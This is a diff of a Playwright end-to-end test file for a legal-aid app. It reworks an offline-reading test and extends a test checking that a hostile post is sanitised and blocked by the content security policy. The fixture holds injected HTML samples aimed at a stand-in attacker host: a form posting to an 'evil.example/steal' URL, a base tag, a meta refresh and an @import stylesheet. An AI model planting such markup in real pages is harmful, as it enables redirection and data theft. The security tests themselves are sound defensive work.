@@ -1,5 +1,6 @@
-import { expect, test, type Page } from '@playwright/test';
-import { completeFirstRun, demo, watchPageErrors } from './support';
+import type { Page } from '@playwright/test';
+import type { DriverTestApi } from './pages/web-driver-page';
+import { expect, test, completeFirstRun, demo, homeSettled, watchPageErrors } from './support';
 
 // An action that cannot happen should fail with its own message, not the test's timeout.
 test.use({ actionTimeout: 15_000 });
@@ -75,17 +76,6 @@ test('home tiles and each chip rule open the right page', async ({ page }) => {
     await back(page);
   });
   expect(errors).toEqual([]);
-});
-
-test('a publication of the list opens its PDF', async ({ page }) => {
-  await completeFirstRun(page, 'en');
-  await chip(page, 'Download Booklets').click();
-  const row = page.locator('.kv-category').getByTestId('publication-row').first();
-  await expect(row.getByRole('button')).toHaveText('Download');
-  // For now the PDF opens outside the app, in the browser's own viewer.
-  const popup = page.waitForEvent('popup');
-  await row.getByRole('button').click();
-  expect((await popup).url()).toMatch(new RegExp(`^${demo.url}/media/publications/.+\\.pdf$`));
 });
 
 test('a category filtered by one sub-category and back to all', async ({ page }) => {
@@ -221,20 +211,42 @@ test('refresh shows its two messages; a failed refresh says so and keeps the til
 });
 
 test('with the network off, home, a category, a post, favourites and downloads still read', async ({
-  page,
+  page: first,
   context,
 }) => {
-  const errors = watchPageErrors(page);
-  await completeFirstRun(page, 'en');
+  await completeFirstRun(first, 'en');
   const title = 'What Is a Writ Petition?';
   const category = 'Constitutional Law and the Supreme Court';
-  // Once online, so that the code of the pages is loaded and a favourite exists.
-  await chip(page, category).click();
-  await page.getByTestId('post-row').filter({ hasText: title }).click();
-  await page.locator('.kv-single').getByTestId('favourite-button').click();
-  await back(page);
-  await back(page);
+  const booklet = 'Free Legal Aid Handbook';
+  // Online: a favourite is marked.
+  await chip(first, category).click();
+  await first.getByTestId('post-row').filter({ hasText: title }).click();
+  await first.locator('.kv-single').getByTestId('favourite-button').click();
+  await first.evaluate(async () => {
+    await navigator.serviceWorker.ready;
+  });
+  await first.close();
 
+  // A publication downloaded before: its file kept and its path recorded, as the download
+  // flow does, here through the driver's test page (the database has one owner at a time).
+  const driver = await context.newPage();
+  await driver.goto('/e2e/pages/web-driver.html');
+  await expect(driver.locator('#state')).toHaveText('ready');
+  const changed = await driver.evaluate(async (booklet) => {
+    const api = (window as unknown as { __driverTest: DriverTestApi }).__driverTest;
+    await api.open('kalvorax_new');
+    const { path } = await api.saveAndRead('%PDF-1.4\n% a booklet\n');
+    const { changes } = await api.run('UPDATE post SET download_path = ? WHERE title_en = ?', [path, booklet]);
+    await api.close();
+    return changes;
+  }, booklet);
+  expect(changed).toBe(1);
+  await driver.close();
+
+  const page = await context.newPage();
+  const errors = watchPageErrors(page);
+  await page.goto('/');
+  await homeSettled(page);
   await context.setOffline(true);
   expect(await page.evaluate(() => navigator.onLine)).toBe(false);
   await expect(tile(page, 'Know Your Rights')).toBeVisible();
@@ -258,7 +270,7 @@ test('with the network off, home, a category, a post, favourites and downloads s
   await back(page);
   await openTab(page, 'downloads');
   await expect(page.locator('.kv-category h1')).toHaveText('Downloads');
-  await expect(page.locator('.kv-category').getByTestId('publication-list')).toBeAttached();
+  await expect(page.locator('.kv-category').getByTestId('publication-row')).toHaveText([new RegExp(booklet)]);
   expect(errors).toEqual([]);
 });
 
@@ -299,6 +311,7 @@ const hostileHtml = (lang: string, appOrigin: string) =>
     '<iframe src="http://example.com/embed"></iframe>',
     '<table><tr><td>wide</td><td>table</td></tr></table>',
     '<base href="https://evil.example/">',
+    '<style>@import url("https://evil.example/sheet.css"); p { color: #222; }</style>',
     '<meta http-equiv="refresh" content="0;url=https://evil.example/refresh">',
     '<form action="https://evil.example/steal" method="post" target="_top"><input name="q" value="x"><button id="form-send">send</button></form>',
     `<img id="map-image" usemap="#hostile-map" width="300" height="40" src="${demo.url}/wp-content/uploads/2023/05/law_icon.png">`,
@@ -312,7 +325,7 @@ const hostileHtml = (lang: string, appOrigin: string) =>
 type ProbeReport = { probe: string; scripts: string; attempts: Record<string, string> };
 
 for (const lang of ['en', 'ne'] as const) {
-  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL }) => {
+  test(`a hostile post runs no script and navigates nothing (${lang})`, async ({ page, baseURL, cspViolations }) => {
     const appOrigin = new URL(baseURL!).origin;
     const post = (lang: string) => hostileHtml(lang, appOrigin);
     await demo.addPosts([
@@ -340,9 +353,14 @@ for (const lang of ['en', 'ne'] as const) {
     });
     const popups: string[] = [];
     page.on('popup', (p) => popups.push(p.url()));
+    // Requests that left for evil.example; one the policy refused never left.
     const evil: string[] = [];
     page.on('request', (r) => {
       if (r.url().includes('evil.example')) evil.push(r.url());
+    });
+    page.on('requestfailed', (r) => {
+      // Chromium's reason for a load the policy refused.
+      if (r.failure()?.errorText === 'csp') evil.splice(evil.indexOf(r.url()), 1);
     });
     // What the frame probes report back.
     await page.addInitScript(() => {
@@ -371,6 +389,11 @@ for (const lang of ['en', 'ne'] as const) {
     expect(page.url()).toBe(home);
     expect(popups).toEqual([`${demo.url}/?via=top-link`, `${demo.url}/?via=area`, `${demo.url}/?via=svg`]);
     expect(evil).toEqual([]);
+    // The policy, not only the sanitizer, stopped the post's style sheet from elsewhere. It
+    // also refuses the handlers and the <base> while the sanitizer parses the post (its parse
+    // document inherits the policy), before they are dropped; nothing else was blocked.
+    const blocked = cspViolations.take(/^(style-src(-elem)?|script-src-attr|base-uri) blocked/);
+    expect(blocked.filter((v) => v.includes('https://evil.example/sheet.css'))).toHaveLength(1);
     await expect(content.locator('script, base, meta, form[action], [formaction]')).toHaveCount(0);
     await expect(content.locator('.kv-table-scroll table')).toHaveCount(1);
     // Both probe frames ran their scripts (players need them); from the app's own origin the
